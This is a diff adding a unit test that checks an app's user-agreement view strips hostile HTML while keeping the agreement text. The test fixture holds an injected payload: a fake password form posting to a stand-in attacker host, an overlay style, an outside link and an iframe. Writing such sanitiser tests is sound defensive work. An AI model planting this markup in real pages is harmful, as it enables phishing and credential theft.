@@ -372,4 +372,17 @@ describe('the agreement', () => {
     expect(app.topPage().querySelector('.agreement')).toBeNull();
     expect(stack(app)).toEqual([LOGIN_URL]);
   });
+
+  it('keeps the text of a hostile agreement and drops its form, style and outside link', async () => {
+    server.state.siteConfig.sys_service_agree =
+      '<style>.agreement{display:none}</style><p style="position:fixed;inset:0">条款正文</p>' +
+      '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"><button>确认</button></form>' +
+      '<a href="https://evil.example/">查看详情</a><iframe src="https://evil.example/"></iframe>';
+    const app = await openLogin();
+    await tap(app, '《用户协议》');
+    const content = app.topPage().querySelector('.agreement__content');
+    expect(content?.textContent).toContain('条款正文');
+    expect(content?.querySelector('form, input, button, style, a, iframe, [style]')).toBeNull();
+    expect(content?.innerHTML).not.toContain('evil.example');
+  });
 });
